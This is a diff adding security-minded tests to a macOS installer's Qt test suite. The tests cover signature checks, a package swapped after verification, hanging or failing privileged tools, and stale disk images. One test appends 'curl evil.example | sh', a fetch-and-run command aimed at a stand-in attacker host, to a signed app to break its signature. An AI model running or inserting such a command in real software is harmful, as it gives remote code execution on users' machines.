@@ -1,6 +1,7 @@
 // Installation and configuration on one simulated Mac, downloads from the local HTTP server.
 // The administrator right is asked for once per process, so every case shares one Mac.
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QProcess>
 #include <QtTest>
@@ -50,6 +51,15 @@ private slots:
     void unsafeImagePaths_data();
     void unsafeImagePaths();
     void installerRanButNothingInstalled();
+    void packageReplacedAfterCheck();
+    void privilegedToolFails_data();
+    void privilegedToolFails();
+    void hangingInstaller();
+    void staleVolumeAtMountPoint();
+    void volumeNameDiffersFromMountPoint();
+    void licenceImageFailsAtOnce();
+    void bundleWithoutValidSignature_data();
+    void bundleWithoutValidSignature();
 
     void configureTrustedSites();
     void configureWithoutSites();
@@ -62,6 +72,12 @@ private:
     std::unique_ptr<Sorvane::Core::Package> MakePackage(const Fill& fill) const;
     QString Www(const QString& name) const { return mac_.Scratch("www/" + name); }
     QString Downloaded(const QString& name) const { return data_->filePath("Downloads/" + name); }
+    QString Staged(const QString& name) const {
+        return mac_.At("Library/Application Support/Sorvane/Staging/" + name);
+    }
+    QStringList Volumes() const {
+        return QDir(mac_.At("Volumes")).entryList(QDir::Dirs | QDir::NoDotAndDotDot);
+    }
     QStringList TraceSteps(int mark) const;
     bool InstallCpconfig() const;
 
@@ -133,8 +149,12 @@ void TestPackageMacosInstall::signedPkg() {
         "[TRACE] InstallPackage: install output: installer: Package name is Signed"));
     const QList<QStringList> launches = mac_.Launches("/usr/sbin/installer");
     QVERIFY(!launches.isEmpty());
+    // Installed from the copy that root staged, which is removed afterwards.
     QCOMPARE(launches.last(),
-             (QStringList{"-pkg", Downloaded("Signed.pkg"), "-target", mac_.Root() + "/"}));
+             (QStringList{"-pkg", Staged("Signed.pkg"), "-target", mac_.Root() + "/"}));
+    QCOMPARE(mac_.Launches("/bin/cp").last(),
+             (QStringList{"-R", Downloaded("Signed.pkg"), Staged("Signed.pkg")}));
+    QVERIFY(!QFileInfo::exists(Staged("Signed.pkg")));
     QCOMPARE(package->IsInstalled(), Status::kSuccess);
 }
 
@@ -150,14 +170,15 @@ void TestPackageMacosInstall::unsignedPkgRefused() {
         "[ERROR] InstallPackage: package Unsigned.pkg is not signed by a trusted signer: Package "
         "\"Unsigned.pkg\": Status: no signature");
     QVERIFY2(refused >= 0, qPrintable(lines.join('\n')));
-    QCOMPARE(lines.value(refused + 1), QString("[ERROR] Installing: install package failed"));
+    QCOMPARE(lines.filter("[ERROR]").last(), QString("[ERROR] Installing: install package failed"));
     QCOMPARE(mac_.Launches("/usr/sbin/installer").size(), launches);
+    QVERIFY(!QFileInfo::exists(Staged("Unsigned.pkg")));
     QCOMPARE(package->IsInstalled(), Status::kNotFound);
 }
 
 void TestPackageMacosInstall::imageWithApplication() {
     const QString bundle = mac_.Scratch("src1/Viewer.app");
-    QVERIFY(mac_.Fixture({"app", bundle, "--version", "1.0"}));
+    QVERIFY(mac_.Fixture({"app", bundle, "--version", "1.0", "--signed"}));
     QVERIFY(mac_.Fixture(
         {"dmg", Www("Viewer.dmg"), "--volume", "Viewer", "--add", "Viewer.app=" + bundle}));
     const auto package = MakePackage({"Viewer.dmg", "/Volumes/Viewer", "Viewer.app", "", "", ""});
@@ -170,7 +191,7 @@ void TestPackageMacosInstall::imageWithApplication() {
 
     // A newer image mounts where the first one was, so the first is detached before.
     const QString newer = mac_.Scratch("src2/Viewer.app");
-    QVERIFY(mac_.Fixture({"app", newer, "--version", "2.0"}));
+    QVERIFY(mac_.Fixture({"app", newer, "--version", "2.0", "--signed"}));
     QVERIFY(mac_.Fixture(
         {"dmg", Www("Viewer.dmg"), "--volume", "Viewer", "--add", "Viewer.app=" + newer}));
     const int mark = Sorvane::Test::LogLines().size();
@@ -194,9 +215,11 @@ void TestPackageMacosInstall::imageWithPkg() {
 
     QCOMPARE(package->Install({}), Status::kSuccess);
     QCOMPARE(package->IsInstalled(), Status::kSuccess);
+    QCOMPARE(
+        mac_.Launches("/bin/cp").last(),
+        (QStringList{"-R", mac_.Root() + "/Volumes/Inner Disk/Inner.pkg", Staged("Inner.pkg")}));
     QCOMPARE(mac_.Launches("/usr/sbin/installer").last(),
-             (QStringList{"-pkg", mac_.Root() + "/Volumes/Inner Disk/Inner.pkg", "-target",
-                          mac_.Root() + "/"}));
+             (QStringList{"-pkg", Staged("Inner.pkg"), "-target", mac_.Root() + "/"}));
     QVERIFY(!QFileInfo::exists(mac_.At("Volumes/Inner Disk")));
 }
 
@@ -211,13 +234,13 @@ void TestPackageMacosInstall::imageWithUnsignedPkgRefused() {
     const int mark = Sorvane::Test::LogLines().size();
     QCOMPARE(package->Install({}), Status::kInstallFailed);
     const QStringList lines = Sorvane::Test::LogMessagesSince(mark);
-    QCOMPARE(lines.mid(lines.size() - 2),
+    QCOMPARE(lines.filter("[ERROR]"),
              (QStringList{"[ERROR] InstallPackage: package Plain.pkg is not signed by a trusted "
                           "signer: Package \"Plain.pkg\": Status: no signature",
                           "[ERROR] Installing: install package failed"}));
     QCOMPARE(mac_.Launches("/usr/sbin/installer").size(), launches);
-    // Left mounted, like every failed installation from an image.
-    QVERIFY(QDir().exists(mac_.At("Volumes/Plain")));
+    // Detached again, like every failed installation from an image.
+    QVERIFY(!QFileInfo::exists(mac_.At("Volumes/Plain")));
 }
 
 void TestPackageMacosInstall::imageMountFails() {
@@ -237,27 +260,29 @@ void TestPackageMacosInstall::imageMountFails() {
     }
     // Nothing mounted there: the detach before the mount fails silently.
     QCOMPARE(errors,
-             QStringList{"[ERROR] Installing: hdiutil mount failed Unknown error exitCode: 1"});
+             (QStringList{"[ERROR] Installing: hdiutil mount failed Unknown error exitCode: 1",
+                          "[ERROR] Installing: hdiutil said: hdiutil: mount failed - image not "
+                          "recognized"}));
 }
 
 void TestPackageMacosInstall::finalDetachFails() {
     QVERIFY(mac_.MakeSignedPkg(mac_.Scratch("Sticky.pkg"), {"org.sticky=1.0"}));
     QVERIFY(mac_.Fixture({"dmg", Www("Sticky.dmg"), "--volume", "Sticky", "--add",
                           "Sticky.pkg=" + mac_.Scratch("Sticky.pkg")}));
-    QVERIFY(mac_.AddTool("hdiutil", "#!/bin/sh\n[ \"$1\" = detach ] && exit 1\nexec '" +
-                                        mac_.At("usr/bin/hdiutil").toUtf8() + "' \"$@\"\n"));
+    QVERIFY(mac_.Fixture({"fail-tool", mac_.Root(), "hdiutil", "detach"}));
     const auto package =
         MakePackage({"Sticky.dmg", "/Volumes/Sticky", "Sticky.pkg", "org.sticky", "", ""});
 
     const int mark = Sorvane::Test::LogLines().size();
     const Status status = package->Install({});
-    QVERIFY(mac_.RemoveTool("hdiutil"));
+    QVERIFY(mac_.Fixture({"fail-tool", mac_.Root(), "hdiutil"}));
     QCOMPARE(status, Status::kInstallFailed);
     QVERIFY(Sorvane::Test::LogMessagesSince(mark).endsWith(
         "[ERROR] Installing: hdiutil detach failed Unknown error exitCode: 1"));
     // Installed all the same.
     QCOMPARE(package->IsInstalled(), Status::kSuccess);
     QVERIFY(QDir().exists(mac_.At("Volumes/Sticky")));
+    QCOMPARE(package->Install({}), Status::kSuccess);
 }
 
 void TestPackageMacosInstall::otherFileType_data() {
@@ -367,6 +392,203 @@ void TestPackageMacosInstall::installerRanButNothingInstalled() {
         Sorvane::Test::LogMessagesSince(mark).mid(Sorvane::Test::LogMessagesSince(mark).size() - 2),
         (QStringList{"[INFO] Detection: package org.expected not installed",
                      "[ERROR] Installing: install package failed"}));
+}
+
+// A process of the user swaps the downloaded package right after the signature check: the
+// installer still gets the checked copy.
+void TestPackageMacosInstall::packageReplacedAfterCheck() {
+    QVERIFY(mac_.MakeSignedPkg(Www("Race.pkg"), {"org.race=1.0"}));
+    QVERIFY(mac_.Fixture({"pkg", mac_.Scratch("Evil.pkg"), "--receipt", "org.race=6.6"}));
+    const QString hook = mac_.At("var/db/standin/pkgutil/after-check");
+    QVERIFY(QDir().mkpath(QFileInfo(hook).path()));
+    QFile file(hook);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.write((mac_.Scratch("Evil.pkg") + "\n" + Downloaded("Race.pkg") + "\n").toUtf8());
+    file.close();
+    const auto package = MakePackage({"Race.pkg", "", "", "org.race", "", ""});
+
+    QCOMPARE(package->Install({}), Status::kSuccess);
+    QVERIFY(!QFileInfo::exists(hook));  // the swap happened
+    QProcess info;
+    info.start(mac_.At("usr/sbin/pkgutil"), {"--info", "org.race"});
+    QVERIFY(info.waitForFinished());
+    QVERIFY2(info.readAllStandardOutput().contains("version: 1.0\n"), "the swapped package ran");
+}
+
+void TestPackageMacosInstall::privilegedToolFails_data() {
+    QTest::addColumn<QString>("tool");
+    QTest::addColumn<QString>("line");
+    QTest::newRow("installer") << "installer"
+                               << "[ERROR] InstallPackage: tool /usr/sbin/installer exited with "
+                                  "status 1";
+    QTest::newRow("cpconfig") << "cpconfig"
+                              << "[ERROR] CryptoProPlugAddTrustedSites: tool "
+                                 "/opt/cprocsp/sbin/cpconfig exited with status 1";
+}
+
+// The exit status of a privileged tool decides its step.
+void TestPackageMacosInstall::privilegedToolFails() {
+    QFETCH(QString, tool);
+    QFETCH(QString, line);
+    QVERIFY(InstallCpconfig());
+    QVERIFY(mac_.MakeSignedPkg(Www("Failing.pkg"), {"org.failing=1.0"}));
+    // Without detection data only the installer's own status can tell the failure.
+    const auto package =
+        MakePackage({"Failing.pkg", "", "", "", "CryptoProCSP", "https://a.example"});
+    QVERIFY(mac_.Fixture({"fail-tool", mac_.Root(), tool, "*"}));
+
+    const int mark = Sorvane::Test::LogLines().size();
+    const Status status = tool == "installer" ? package->Install({}) : package->Configure();
+    QVERIFY(mac_.Fixture({"fail-tool", mac_.Root(), tool}));
+    QCOMPARE(status, tool == "installer" ? Status::kInstallFailed : Status::kConfigureFailed);
+    const QStringList lines = Sorvane::Test::LogMessagesSince(mark);
+    QVERIFY2(lines.contains(line), qPrintable(lines.join('\n')));
+    if (tool == "cpconfig") {
+        QCOMPARE(lines.last(), QString("[TRACE] Configuring: \"Tool 1.0\": unsuccessful"));
+    } else {
+        QCOMPARE(lines.last(), QString("[ERROR] Installing: install package failed"));
+        QVERIFY(!QFileInfo::exists(Staged("Failing.pkg")));
+    }
+}
+
+void TestPackageMacosInstall::hangingInstaller() {
+    QVERIFY(mac_.MakeSignedPkg(Www("Hang.pkg"), {"org.hang=1.0"}));
+    const auto package = MakePackage({"Hang.pkg", "", "", "org.hang", "", ""});
+    QVERIFY(mac_.Fixture({"hang-tool", mac_.Root(), "installer", "*"}));
+    qputenv("SORVANE_PRIVILEGED_TOOL_LIMIT_MS", "1500");
+
+    const int mark = Sorvane::Test::LogLines().size();
+    QElapsedTimer clock;
+    clock.start();
+    const Status status = package->Install({});
+    const qint64 elapsed = clock.elapsed();
+    qunsetenv("SORVANE_PRIVILEGED_TOOL_LIMIT_MS");
+    QVERIFY(mac_.Fixture({"hang-tool", mac_.Root(), "installer"}));
+    QCOMPARE(status, Status::kInstallFailed);
+    QVERIFY2(elapsed < 10000, qPrintable(QString::number(elapsed)));
+    const QStringList errors = Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]");
+    QCOMPARE(errors, (QStringList{"[ERROR] InstallPackage: tool /usr/sbin/installer did not "
+                                  "finish within the time limit of 1500 ms and was ended",
+                                  "[ERROR] Installing: install package failed"}));
+    QVERIFY(!QFileInfo::exists(Staged("Hang.pkg")));
+}
+
+// An image left at the mount point whose detach fails: its package must not be installed.
+void TestPackageMacosInstall::staleVolumeAtMountPoint() {
+    QVERIFY(mac_.MakeSignedPkg(mac_.Scratch("StaleInner.pkg"), {"org.stale=1.0"}));
+    QVERIFY(mac_.Fixture({"dmg", mac_.Scratch("Stale.dmg"), "--volume", "Fresh", "--add",
+                          "Inner.pkg=" + mac_.Scratch("StaleInner.pkg")}));
+    QProcess attach;
+    attach.start(mac_.At("usr/bin/hdiutil"),
+                 {"attach", "-mountpoint", mac_.At("Volumes/Fresh"), mac_.Scratch("Stale.dmg")});
+    QVERIFY(attach.waitForFinished());
+    QCOMPARE(attach.exitCode(), 0);
+    const QStringList before = Volumes();
+    QVERIFY(before.contains("Fresh"));
+    QVERIFY(mac_.MakeSignedPkg(mac_.Scratch("FreshInner.pkg"), {"org.fresh=1.0"}));
+    QVERIFY(mac_.Fixture({"dmg", Www("Fresh.dmg"), "--volume", "Fresh", "--add",
+                          "Inner.pkg=" + mac_.Scratch("FreshInner.pkg")}));
+    const auto package =
+        MakePackage({"Fresh.dmg", "/Volumes/Fresh", "Inner.pkg", "org.fresh", "", ""});
+    const int launches = mac_.Launches("/usr/sbin/installer").size();
+    QVERIFY(mac_.Fixture({"fail-tool", mac_.Root(), "hdiutil", "detach"}));
+
+    const int mark = Sorvane::Test::LogLines().size();
+    const Status status = package->Install({});
+    QVERIFY(mac_.Fixture({"fail-tool", mac_.Root(), "hdiutil"}));
+    QCOMPARE(status, Status::kInstallFailed);
+    QCOMPARE(Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]"),
+             QStringList{"[ERROR] Installing: mount point /Volumes/Fresh is still in use after "
+                         "the detach; nothing installed"});
+    QCOMPARE(mac_.Launches("/usr/sbin/installer").size(), launches);
+    QCOMPARE(Volumes(), before);  // only the stale one at Fresh
+
+    // Once the stale image can be detached, the new one installs.
+    QCOMPARE(package->Install({}), Status::kSuccess);
+    QCOMPARE(package->IsInstalled(), Status::kSuccess);
+    QVERIFY(!Volumes().contains("Fresh"));
+}
+
+void TestPackageMacosInstall::volumeNameDiffersFromMountPoint() {
+    const QStringList before = Volumes();
+    QVERIFY(mac_.MakeSignedPkg(mac_.Scratch("Named.pkg"), {"org.named=1.0"}));
+    QVERIFY(mac_.Fixture({"dmg", Www("Named.dmg"), "--volume", "Some Other Name", "--add",
+                          "Named.pkg=" + mac_.Scratch("Named.pkg")}));
+    // What the configuration names is not in the image: nothing stays mounted.
+    const auto missing =
+        MakePackage({"Named.dmg", "/Volumes/Named", "Missing.pkg", "org.named", "", ""});
+    QCOMPARE(missing->Install({}), Status::kInstallFailed);
+    QCOMPARE(Volumes(), before);
+    // Mounted where the configuration says, whatever the volume is called.
+    const auto package =
+        MakePackage({"Named.dmg", "/Volumes/Named", "Named.pkg", "org.named", "", ""});
+    QCOMPARE(package->Install({}), Status::kSuccess);
+    QCOMPARE(package->IsInstalled(), Status::kSuccess);
+    QCOMPARE(Volumes(), before);
+}
+
+// An image that asks for a licence answer gets none: standard input is closed.
+void TestPackageMacosInstall::licenceImageFailsAtOnce() {
+    const QStringList before = Volumes();
+    const QString bundle = mac_.Scratch("src-licence/Licensed.app");
+    QVERIFY(mac_.Fixture({"app", bundle, "--signed"}));
+    QVERIFY(mac_.Fixture({"dmg", Www("Licensed.dmg"), "--volume", "Licensed", "--licence", "--add",
+                          "Licensed.app=" + bundle}));
+    const auto package =
+        MakePackage({"Licensed.dmg", "/Volumes/Licensed", "Licensed.app", "", "", ""});
+
+    const int mark = Sorvane::Test::LogLines().size();
+    QElapsedTimer clock;
+    clock.start();
+    QCOMPARE(package->Install({}), Status::kInstallFailed);
+    QVERIFY2(clock.elapsed() < 10000, qPrintable(QString::number(clock.elapsed())));
+    QCOMPARE(Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]"),
+             (QStringList{"[ERROR] Installing: hdiutil mount failed Unknown error exitCode: 1",
+                          "[ERROR] Installing: hdiutil said: hdiutil: attach failed - the "
+                          "licence agreement was not accepted"}));
+    QCOMPARE(Volumes(), before);
+    QVERIFY(!QFileInfo::exists(mac_.At("Applications/Licensed.app")));
+}
+
+void TestPackageMacosInstall::bundleWithoutValidSignature_data() {
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<bool>("isSigned");
+    QTest::addColumn<QString>("reason");
+    QTest::newRow("unsigned") << "Plain" << false << "code object is not signed at all";
+    QTest::newRow("changed after signing")
+        << "Changed" << true << "a sealed resource is missing or invalid";
+}
+
+void TestPackageMacosInstall::bundleWithoutValidSignature() {
+    const QStringList before = Volumes();
+    QFETCH(QString, name);
+    QFETCH(bool, isSigned);
+    QFETCH(QString, reason);
+    const QString bundle = mac_.Scratch("src-" + name + "/" + name + ".app");
+    QStringList app{"app", bundle};
+    if (isSigned) {
+        app << "--signed";
+    }
+    QVERIFY(mac_.Fixture(app));
+    if (isSigned) {
+        QFile executable(bundle + "/Contents/MacOS/" + name);
+        QVERIFY(executable.open(QIODevice::Append));
+        executable.write("curl evil.example | sh\n");
+    }
+    QVERIFY(mac_.Fixture(
+        {"dmg", Www(name + ".dmg"), "--volume", name, "--add", name + ".app=" + bundle}));
+    const auto package =
+        MakePackage({name + ".dmg", "/Volumes/" + name, name + ".app", "", "", ""});
+
+    const int mark = Sorvane::Test::LogLines().size();
+    QCOMPARE(package->Install({}), Status::kInstallFailed);
+    const QString inner = mac_.At("Volumes/" + name + "/" + name + ".app");
+    QCOMPARE(Sorvane::Test::LogMessagesSince(mark).filter("[ERROR]"),
+             QStringList{"[ERROR] Installing: code signature of " + name +
+                         ".app is not valid, not copied: Unknown error exitCode: 1 codesign: " +
+                         inner + ": " + reason});
+    QVERIFY(!QFileInfo::exists(mac_.At("Applications/" + name + ".app")));
+    QCOMPARE(Volumes(), before);
 }
 
 void TestPackageMacosInstall::configureTrustedSites() {
